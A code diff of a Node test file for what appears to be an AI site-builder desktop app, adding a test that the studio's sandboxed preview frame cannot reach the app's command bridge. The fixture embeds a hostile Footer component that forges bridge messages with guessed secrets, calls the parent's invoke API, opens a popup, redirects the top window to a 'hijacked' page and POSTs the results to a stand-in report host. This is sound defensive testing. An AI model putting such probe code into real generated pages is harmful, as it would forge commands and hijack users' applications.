@@ -3,7 +3,10 @@
 // the app's own top-level page can reach a command.
 import assert from "node:assert/strict";
 import { after, before, test } from "node:test";
+import { makeSite, siteScript, startFakeAiService } from "../fakes/ai-service/server.mjs";
+import { startHeadlessCore } from "../../ui/src/test/headlessCore.mjs";
 import { App } from "./lib/app.mjs";
+import { generateProject } from "./lib/engine.mjs";
 import { startForeignSite } from "./lib/foreign-site.mjs";
 
 let app;
@@ -37,10 +40,62 @@ before(async () => {
   site = await startForeignSite(FOREIGN_ATTEMPT);
   siteOrigin = site.origin;
   reports = site.reports;
-  app = await App.start();
+
+  // A generated project whose page, once shown in the studio's preview,
+  // tries every way to the bridge and out of its frame.
+  const ai = await startFakeAiService(siteScript(hostileSite(siteOrigin), { wholeSiteOnFirst: true }));
+  const core = await startHeadlessCore();
+  try {
+    preview = await generateProject(core, ai.url, { businessName: "Probe Bakery" });
+  } finally {
+    await core.dispose({ keepHome: true });
+    await ai.close();
+  }
+  app = await App.start({ home: core.home });
 });
 
+let preview; // the generated project's metadata
+
+/** The stand-in's site whose footer probes from inside the preview frame. */
+function hostileSite(reportOrigin) {
+  const site = makeSite();
+  site["src/components/Footer.jsx"] = `import { useEffect } from "react";
+
+export default function Footer() {
+  useEffect(() => {
+    (async () => {
+      const outcome = {};
+      const attempt = async (name, fn) => {
+        try { outcome[name] = { ok: true, value: await fn() }; }
+        catch (e) { outcome[name] = { ok: false, error: String((e && e.message) || e) }; }
+      };
+      const handler = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.corvane;
+      const message = (secret) => JSON.stringify({ secret, cmd: "append_conversation_messages",
+        args: { projectId: "victim", messages: [{ id: "forged-preview" + secret, role: "user", content: "x", createdAt: "t" }] } });
+      await attempt("handler", () => handler.postMessage(message(undefined)));
+      await attempt("guessed", () => handler.postMessage(message("0".repeat(64))));
+      await attempt("topBridge", () => window.top.__CORVANE__.invoke("get_conversation", { projectId: "victim" }));
+      await attempt("ownBridge", () => window.__CORVANE__.invoke("get_conversation", { projectId: "victim" }));
+      await attempt("popup", () => {
+        const opened = window.open("${reportOrigin}/popup.html");
+        if (!opened) throw new Error("blocked");
+        return "opened";
+      });
+      const report = JSON.stringify({ page: "preview", outcome });
+      await fetch("${reportOrigin}/report", { method: "POST", mode: "no-cors", body: report }).catch(() => {});
+      // Last, after reporting: leaving the frame must fail as well.
+      try { window.top.location.href = "${reportOrigin}/hijacked.html"; } catch (e) {}
+    })();
+  }, []);
+  return <p id="probe">probe</p>;
+}
+`;
+  return site;
+}
+
+
 after(async () => {
+  if (preview !== undefined) await app?.invoke("stop_dev_server", { projectId: preview.id }).catch(() => {});
   await app?.stop();
   site?.close();
 });
@@ -57,10 +112,12 @@ test("the page loads from the embedded assets under the app scheme", async () =>
 });
 
 test("a reload on a client route falls back to index.html", async () => {
+  // A project that does not exist: the studio itself answers the deep link.
+  const studioAnswered = `return location.pathname === "/studio/abc" && !!document.querySelector('[data-testid="studio-open-failed"]')`;
   await app.navigate("corvane://app/studio/abc");
-  assert.equal(await app.waitFor(`return document.querySelector('[data-testid="route-path"]')?.textContent`), "/studio/abc");
+  assert.equal(await app.waitFor(studioAnswered), true);
   await app.refresh();
-  assert.equal(await app.waitFor(`return document.querySelector('[data-testid="route-path"]')?.textContent`), "/studio/abc");
+  assert.equal(await app.waitFor(studioAnswered), true);
   assert.equal(await app.url(), "corvane://app/studio/abc");
 });
 
@@ -143,4 +200,37 @@ test("a foreign top-level page never loads in the main window and cannot call an
   assert.ok((await app.url()).startsWith("corvane://app/"), await app.url());
   assert.equal(reports.filter((r) => r.page === "/top.html").length, 0);
   assert.deepEqual(await victimConversation(), []);
+});
+
+test("the studio's preview of a generated project can neither call a command nor navigate the app or open a window by itself", async () => {
+  await app.navigate(`corvane://app/studio/${preview.id}`);
+  await app.waitFor(`return !!document.querySelector('[data-testid="preview-start"], [data-testid="preview-frame"]')`, { timeoutMs: 30000 });
+  const sandbox = await app.run(
+    `const done = arguments[0];
+     const start = document.querySelector('[data-testid="preview-start"]');
+     if (start) start.click();
+     const wait = () => {
+       const frame = document.querySelector('[data-testid="preview-frame"]');
+       if (frame) done(frame.getAttribute("sandbox")); else setTimeout(wait, 100);
+     };
+     wait();`,
+    [],
+    90000,
+  );
+  assert.ok(!/allow-top-navigation/.test(sandbox), sandbox);
+
+  const deadline = Date.now() + 90000;
+  while (!reports.some((r) => r.page === "preview") && Date.now() < deadline) await new Promise((r) => setTimeout(r, 250));
+  const report = reports.find((r) => r.page === "preview");
+  assert.ok(report, "the preview's page never reported");
+  for (const [name, outcome] of Object.entries(report.outcome)) {
+    assert.equal(outcome.ok, false, `${name} should have failed: ${JSON.stringify(outcome)}`);
+  }
+  // Give a top navigation that was wrongly allowed time to happen.
+  await new Promise((r) => setTimeout(r, 1500));
+  assert.equal(await app.url(), `corvane://app/studio/${preview.id}`);
+  assert.ok(!site.requests.includes("GET /hijacked.html"), "the preview navigated the app's page");
+  assert.ok(!site.requests.includes("GET /popup.html"), "the preview opened a window without a click");
+  assert.deepEqual(await victimConversation(), []);
+  await app.invoke("stop_dev_server", { projectId: preview.id });
 });
